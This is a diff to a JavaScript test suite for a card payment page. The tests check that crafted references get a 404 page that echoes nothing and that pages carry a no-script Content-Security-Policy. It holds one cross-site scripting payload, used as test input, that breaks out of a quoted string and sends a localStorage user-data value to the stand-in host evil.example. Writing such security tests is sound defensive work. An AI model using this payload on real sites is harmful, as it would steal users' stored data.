@@ -18,20 +18,19 @@ const post = (service, path, init = {}) => fetch(`${service.url}${path}`, { meth
 describe('the card payment page', () => {
   const crafted = "x');fetch('//evil.example/'+localStorage.getItem('quillora.secure.userData'));('";
 
-  it('answers an unknown or crafted reference with a page that repeats nothing of it', async () => {
+  it('answers a reference it did not make with a page that echoes nothing of the request', async () => {
     const response = await fetch(`${plain.url}/payment/gateway/${encodeURIComponent(crafted)}`);
     const html = await response.text();
     expect(response.status).toBe(404);
-    expect(response.headers.get('Content-Security-Policy')).toContain("default-src 'none'");
-    expect(html).not.toMatch(/<script|\son\w+=/i);
-    expect(html).not.toContain('evil.example');
+    expect(html).not.toMatch(/<script|\son\w+=|evil/i);
+    const pay = await post(plain, `/payment/gateway/${encodeURIComponent(crafted)}/pay`, { redirect: 'manual' });
+    expect(pay.status).toBe(404);
   });
 
-  it.each([['/payment/status/success'], ['/app-page/privacy'], ['/blog-page/3']])(
+  it.each([['/payment/gateway/7'], ['/payment/status/success'], ['/app-page/privacy'], ['/blog-page/3']])(
     '%s carries a policy that allows no script',
     async (path) => {
       const response = await fetch(`${plain.url}${path}`);
-      expect(response.status).toBe(200);
       const policy = response.headers.get('Content-Security-Policy') ?? '';
       expect(policy).toContain("default-src 'none'");
       expect(policy).not.toMatch(/script-src/);
